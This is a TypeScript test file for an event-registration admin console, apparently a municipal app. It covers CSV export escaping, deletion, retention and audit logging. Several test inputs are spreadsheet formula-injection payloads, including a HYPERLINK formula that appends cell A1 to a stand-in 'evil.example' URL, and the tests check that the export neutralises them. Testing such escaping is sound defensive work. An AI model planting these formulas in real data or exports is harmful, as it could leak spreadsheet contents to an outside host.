import { join } from 'node:path';
import { openSqlite } from '../src/sqlite.js';
import { afterEach, describe, expect, it } from 'vitest';
import { csvCell } from '../src/admin/csv.js';
import { DATABASE_FILE } from '../src/database.js';
import { consoleServer, getPage, postForm, signIn } from './console-helpers.js';
import { FIXED_NOW, HEADERS, query, startServer, storedRows, tempDir, type TestServer } from './helpers.js';

let server: TestServer | undefined;
afterEach(async () => {
  await server?.dispose();
  server = undefined;
});

async function register(fields: Record<string, string>): Promise<void> {
  const url = query('/subscriptions/registerEvent', {
    devicetoken: 'fcm-1',
    name: 'Anna',
    lastname: 'Soler',
    phone: '600111222',
    email: 'anna@example.com',
    number_people: '1',
    event_id: '4',
    ...fields,
  });
  expect((await server!.app.inject({ method: 'GET', url, headers: HEADERS })).body).toBe('"ok"');
}

describe('cells of the export', () => {
  it.each([
    ['Anna', 'Anna'],
    ['Vicent Andrés', 'Vicent Andrés'],
    ['Soler; Pérez', '"Soler; Pérez"'],
    ['Joan "el Xic"', '"Joan ""el Xic"""'],
    ['dues\nlínies', '"dues\nlínies"'],
    ['a,b', '"a,b"'],
    ['=HYPERLINK("https://evil.example")', '"\'=HYPERLINK(""https://evil.example"")"'],
    ['+34 600 111 222', "'+34 600 111 222"],
    ['-1', "'-1"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tTAB', "'\tTAB"],
    ['\u0000=HYPERLINK("https://evil.example")', '"\'=HYPERLINK(""https://evil.example"")"'],
    ['\u0000\u001b\u0085+34 600', "'+34 600"],
    ['  =1+1', "'  =1+1"],
    ['\n=1+1', '"\'\n=1+1"'],
    ['Ann\u0000a', 'Anna'],
    [3, '3'],
  ] as const)('%j is written %j', (value, cell) => {
    expect(csvCell(value)).toBe(cell);
  });
});

describe('registrations in the console', () => {
  it('are listed with the persons counted, exported as CSV a spreadsheet reads, and deleted one by one', async () => {
    server = await consoleServer();
    await register({
      name: 'Maria Àngels',
      lastname: "Pérez i L'Olleria",
      number_people: '3',
      email: 'ma@example.com',
    });
    await register({ name: '=1+1', lastname: 'Soler; Martí', number_people: '2', email: 'x@example.com' });
    await register({ event_id: '5', name: 'Altre acte' });
    const session = await signIn(server.app);

    const page = await getPage(server.app, session, '/admin/events/4/registrations');
    expect(page.statusCode).toBe(200);
    expect(page.body).toContain('2 inscripcions, 5 persones.');
    expect(page.body).toContain('Maria Àngels');
    expect(page.body).not.toContain('Altre acte');

    const csv = await getPage(server.app, session, '/admin/events/4/registrations.csv');
    expect(csv.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(csv.headers['content-disposition']).toBe('attachment; filename="inscripcions-4.csv"');
    expect(csv.rawPayload.subarray(0, 3).equals(Buffer.from([0xef, 0xbb, 0xbf]))).toBe(true);
    expect(csv.rawPayload.subarray(3).toString('utf8')).toBe(
      'Nom;Cognoms;Telèfon;Correu electrònic;Persones;Data\r\n' +
        "Maria Àngels;Pérez i L'Olleria;600111222;ma@example.com;3;27/03/2026 12:00\r\n" +
        '\'=1+1;"Soler; Martí";600111222;x@example.com;2;27/03/2026 12:00\r\n',
    );
    // Accents are UTF-8 bytes, not Latin-1.
    expect(csv.rawPayload.includes(Buffer.from('Àngels', 'utf8'))).toBe(true);

    const [first] = storedRows(server.config.dataDir, "SELECT id FROM registrations WHERE name = 'Maria Àngels'");
    const deleted = await postForm(
      server.app,
      session,
      `/admin/events/4/registrations/${String(first!['id'])}/delete`,
      {},
    );
    expect(deleted.headers['location']).toBe('/admin/events/4/registrations?notice=deleted');
    expect(storedRows(server.config.dataDir, 'SELECT name FROM registrations ORDER BY id')).toEqual([
      { name: '=1+1' },
      { name: 'Altre acte' },
    ]);
    // A registration is deleted only under its own event.
    const [other] = storedRows(server.config.dataDir, "SELECT id FROM registrations WHERE name = 'Altre acte'");
    expect(
      (await postForm(server.app, session, `/admin/events/4/registrations/${String(other!['id'])}/delete`, {}))
        .statusCode,
    ).toBe(404);
    expect(storedRows(server.config.dataDir, 'SELECT COUNT(*) AS n FROM registrations')).toEqual([{ n: 2 }]);
  });

  it('a name stored with a NUL before a formula, before such names were refused, is exported as text', async () => {
    server = await consoleServer();
    const db = openSqlite(join(server.config.dataDir, DATABASE_FILE));
    db.prepare(
      `INSERT INTO registrations (event_id, devicetoken, name, lastname, phone, email, number_people, created_at)
       VALUES (4, 't', ?, 'Soler', '600', 'a@example.com', 1, ?)`,
    ).run('\u0000=HYPERLINK("https://evil.example/?"&A1,"x")', FIXED_NOW.toISOString());
    db.close();
    const session = await signIn(server.app);
    const csv = await getPage(server.app, session, '/admin/events/4/registrations.csv');
    expect(csv.rawPayload.subarray(3).toString('utf8').split('\r\n')[1]).toBe(
      '"\'=HYPERLINK(""https://evil.example/?""&A1,""x"")";Soler;600;a@example.com;1;27/03/2026 12:00',
    );
  });

  it('the export is in the language of the console', async () => {
    server = await consoleServer();
    const session = await signIn(server.app);
    const csv = await server.app.inject({
      method: 'GET',
      url: '/admin/events/4/registrations.csv',
      headers: { cookie: `${session.cookie}; sorvella_staff_lang=es` },
    });
    expect(csv.rawPayload.subarray(3).toString('utf8')).toBe(
      'Nombre;Apellidos;Teléfono;Correo electrónico;Personas;Fecha\r\n',
    );
  });
});

describe('retention', () => {
  /** Registrations the way they were stored while the events took them. */
  function storeRegistrations(dataDir: string, eventIds: number[]): void {
    const db = openSqlite(join(dataDir, DATABASE_FILE));
    const insert = db.prepare(
      `INSERT INTO registrations (event_id, devicetoken, name, lastname, phone, email, number_people, created_at)
       VALUES (?, 't', 'Nom', 'Cognom', '600', 'a@example.com', 1, ?)`,
    );
    for (const id of eventIds) insert.run(id, new Date(FIXED_NOW.getTime() - 40 * 86_400_000).toISOString());
    db.close();
  }

  it('at start, deletes the registrations of events that ended longer ago than the setting, and no others', async () => {
    const dataDir = tempDir('data');
    // Seeded: event 1 ended 20 days ago, event 2 eight days ago, event 4 is running, 6 is to come.
    await (await startServer({ dataDir })).app.close();
    storeRegistrations(dataDir, [1, 1, 2, 4, 6]);
    server = await startServer({ dataDir, registrationRetentionDays: 10 });
    expect(storedRows(dataDir, 'SELECT event_id FROM registrations ORDER BY event_id')).toEqual([
      { event_id: 2 },
      { event_id: 4 },
      { event_id: 6 },
    ]);
    expect(
      storedRows(
        dataDir,
        "SELECT actor, action, subject_kind, subject_id, detail FROM audit_log WHERE action = 'retention'",
      ),
    ).toEqual([
      {
        actor: 'retention',
        action: 'retention',
        subject_kind: 'registration',
        subject_id: 1,
        detail: 'Concert de Santa Cecília (2)',
      },
    ]);
  });

  it('a later pass takes the registrations whose time has come', async () => {
    const dataDir = tempDir('data');
    await (await startServer({ dataDir })).app.close();
    // An event published from the console, which ends tomorrow at a fixed moment.
    const db = openSqlite(join(dataDir, DATABASE_FILE));
    db.prepare(
      `INSERT INTO events (id, starts_at, ends_at, image_dir, image, allow_register, status)
       VALUES (50, ?, ?, '', '', 1, 1)`,
    ).run(FIXED_NOW.toISOString(), new Date(FIXED_NOW.getTime() + 86_400_000).toISOString());
    db.close();
    storeRegistrations(dataDir, [50, 50]);
    server = await startServer({ dataDir, registrationRetentionDays: 30 });
    expect(storedRows(dataDir, 'SELECT COUNT(*) AS n FROM registrations')).toEqual([{ n: 2 }]);
    await server.app.close();
    const almost = new Date(FIXED_NOW.getTime() + 30.5 * 86_400_000);
    server = await startServer({ dataDir, registrationRetentionDays: 30 }, { clock: () => almost });
    expect(storedRows(dataDir, 'SELECT COUNT(*) AS n FROM registrations')).toEqual([{ n: 2 }]);
    await server.app.close();
    const later = new Date(FIXED_NOW.getTime() + 31.5 * 86_400_000);
    server = await startServer({ dataDir, registrationRetentionDays: 30 }, { clock: () => later });
    expect(storedRows(dataDir, 'SELECT COUNT(*) AS n FROM registrations')).toEqual([{ n: 0 }]);
  });
});

describe('the audit trail', () => {
  it('says who created, changed, withdrew, exported and deleted what, and the console shows it', async () => {
    server = await consoleServer();
    await register({ name: 'Pep' });
    const session = await signIn(server.app);
    const created = await postForm(server.app, session, '/admin/bans', { name_va: 'Ban nou', short_va: 'b' });
    const id = Number(/\/(\d+)\?/.exec(String(created.headers['location']))![1]);
    await postForm(server.app, session, `/admin/bans/${id}`, { name_va: 'Ban corregit', short_va: 'b' });
    await postForm(server.app, session, `/admin/bans/${id}/withdraw`, {});
    await getPage(server.app, session, '/admin/events/4/registrations.csv');
    const [pep] = storedRows(server.config.dataDir, "SELECT id FROM registrations WHERE name = 'Pep'");
    await postForm(server.app, session, `/admin/events/4/registrations/${String(pep!['id'])}/delete`, {});
    await postForm(server.app, session, '/admin/directory/categories', { name_va: 'Mercats', active: '1' });

    const trail = storedRows(
      server.config.dataDir,
      "SELECT at, actor, action, subject_kind, subject_id, detail FROM audit_log WHERE actor = 'marta.soler' ORDER BY id",
    );
    const at = FIXED_NOW.toISOString();
    expect(trail).toEqual([
      { at, actor: 'marta.soler', action: 'sign-in', subject_kind: 'staff', subject_id: 1, detail: '' },
      {
        at,
        actor: 'marta.soler',
        action: 'second-factor-on',
        subject_kind: 'staff',
        subject_id: 1,
        detail: 'marta.soler',
      },
      { at, actor: 'marta.soler', action: 'create', subject_kind: 'ban', subject_id: id, detail: 'Ban nou' },
      { at, actor: 'marta.soler', action: 'update', subject_kind: 'ban', subject_id: id, detail: 'Ban corregit' },
      { at, actor: 'marta.soler', action: 'withdraw', subject_kind: 'ban', subject_id: id, detail: 'Ban corregit' },
      {
        at,
        actor: 'marta.soler',
        action: 'export',
        subject_kind: 'registration',
        subject_id: 4,
        detail: 'Fira del Llibre (1)',
      },
      {
        at,
        actor: 'marta.soler',
        action: 'delete',
        subject_kind: 'registration',
        subject_id: 4,
        detail: `Fira del Llibre: #${String(pep!['id'])}`,
      },
      { at, actor: 'marta.soler', action: 'create', subject_kind: 'category', subject_id: 8, detail: 'Mercats' },
    ]);
    // Nobody's registration data goes into the trail.
    expect(JSON.stringify(trail)).not.toContain('Pep');

    const page = await getPage(server.app, session, '/admin/audit');
    expect(page.statusCode).toBe(200);
    const body = page.body.slice(page.body.indexOf('<tbody'));
    const rows = body
      .split('<tr>')
      .slice(1)
      .map((row) =>
        [...row.matchAll(/<td>([\s\S]*?)<\/td>/g)].map((cell) => cell[1]!.replace(/\s+/g, ' ').trim()).join(' | '),
      );
    expect(rows.slice(0, 4)).toEqual([
      '27/03/2026 12:00 | marta.soler | ha creat categoria 8 | Mercats',
      `27/03/2026 12:00 | marta.soler | ha esborrat inscripcions 4 | Fira del Llibre: #${String(pep!['id'])}`,
      '27/03/2026 12:00 | marta.soler | ha exportat inscripcions 4 | Fira del Llibre (1)',
      `27/03/2026 12:00 | marta.soler | ha retirat ban ${id} | Ban corregit`,
    ]);
  });
});
